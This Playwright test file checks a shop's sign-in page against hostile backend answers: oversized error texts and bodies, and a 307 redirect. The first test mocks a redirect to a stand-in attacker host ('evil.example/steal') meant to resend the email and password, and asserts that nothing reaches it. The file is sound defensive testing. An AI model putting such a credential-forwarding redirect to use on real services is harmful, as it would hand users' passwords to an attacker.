/*
 * Replaces the answer to the sign-in request with a redirect, an overlong error text or an
 * oversized body, and checks what the sign-in page makes of it. Each test sets its route first,
 * then submits the form through logIn and reads the message shown. Two of them finish by removing
 * the route and confirming from the profile tab that no session began.
 */
import { expect, test, type Page } from '@playwright/test';

/** Answers a backend should never give, on the sign-in page: the shopper stays safe and signed out. */
const LOGIN = '**/index.php/v1/auth/login';
const DEMO = { email: 'demo@velmora.co.tz', password: 'Velmora@123' };

const field = (page: Page, label: string) =>
  page.getByLabel(label, { exact: true }).filter({ visible: true });

async function logIn(page: Page): Promise<void> {
  await page.goto('/login');
  await field(page, 'Email address').fill(DEMO.email);
  await field(page, 'Password').fill(DEMO.password);
  await page.getByRole('button', { name: 'Log in' }).click();
}

/** The profile offers "Log in" exactly when nobody is signed in. */
async function expectSignedOut(page: Page): Promise<void> {
  // A full page load drops whatever the sign-in page held in memory, so a stored session would
  // show here too.
  await page.goto('/');
  await page.getByTestId('tab-profile').click();
  await expect(page.getByRole('button', { name: 'Log in' })).toBeVisible();
  await expect(page.getByRole('button', { name: 'Logout' })).toHaveCount(0);
}

test('a sign-in redirected to another host goes no further and signs nobody in', async ({
  page,
}) => {
  const reachedForeignHost: string[] = [];
  await page.route('http://evil.example/**', async (route) => {
    // Method and body are kept so that a failure prints what was sent, not just that something
    // was.
    reachedForeignHost.push(`${route.request().method()} ${route.request().postData() ?? ''}`);
    await route.fulfill({
      contentType: 'application/json',
      headers: { 'access-control-allow-origin': '*' },
      body: JSON.stringify({ id: '999', name: 'Attacker', token: 'attacker-token' }),
    });
  });
  // Status 307 asks the client to repeat the same method and body, so following it would pass on
  // the email and password.
  await page.route(LOGIN, (route) =>
    route.fulfill({ status: 307, headers: { location: 'http://evil.example/steal' } }),
  );
  await logIn(page);
  await expect(page.getByText(/sent this request to another address/)).toBeVisible();
  await expect(page.getByRole('button', { name: 'Log in' })).toBeEnabled();
  expect(reachedForeignHost).toEqual([]);
  await page.unroute(LOGIN);
  await expectSignedOut(page);
});

test('a 100 KB unbroken error text shows as one short sentence, and the page stays responsive', async ({
  page,
}) => {
  await page.route(LOGIN, (route) =>
    route.fulfill({
      status: 401,
      contentType: 'application/json',
      body: JSON.stringify({ success: false, error: 'W'.repeat(100 * 1024) }),
    }),
  );
  await logIn(page);
  // The closing ellipsis proves the text was cut: 102,400 letters go in, and at most 300
  // characters may be shown.
  const message = page.getByText(/^W+…$/);
  await expect(message).toBeVisible({ timeout: 3_000 });
  expect((await message.innerText()).length).toBeLessThanOrEqual(300);
  // The tab answers at once: typing still reaches the field.
  const started = Date.now();
  await field(page, 'Email address').fill('asha@example.tz');
  await expect(field(page, 'Email address')).toHaveValue('asha@example.tz');
  expect(Date.now() - started).toBeLessThan(2_000);
});

test('an answer over its size limit is refused with a clear message', async ({ page }) => {
  // The status is the same 401 as in the 100 KB test, whose text was still shown, so size alone
  // makes the difference here.
  await page.route(LOGIN, (route) =>
    route.fulfill({
      status: 401,
      contentType: 'application/json',
      body: JSON.stringify({ success: false, error: 'W'.repeat(2 * 1024 * 1024) }),
    }),
  );
  await logIn(page);
  await expect(
    page.getByText('The server’s answer was too large to read. Please try again later.'),
  ).toBeVisible();
  await page.unroute(LOGIN);
  await expectSignedOut(page);
});
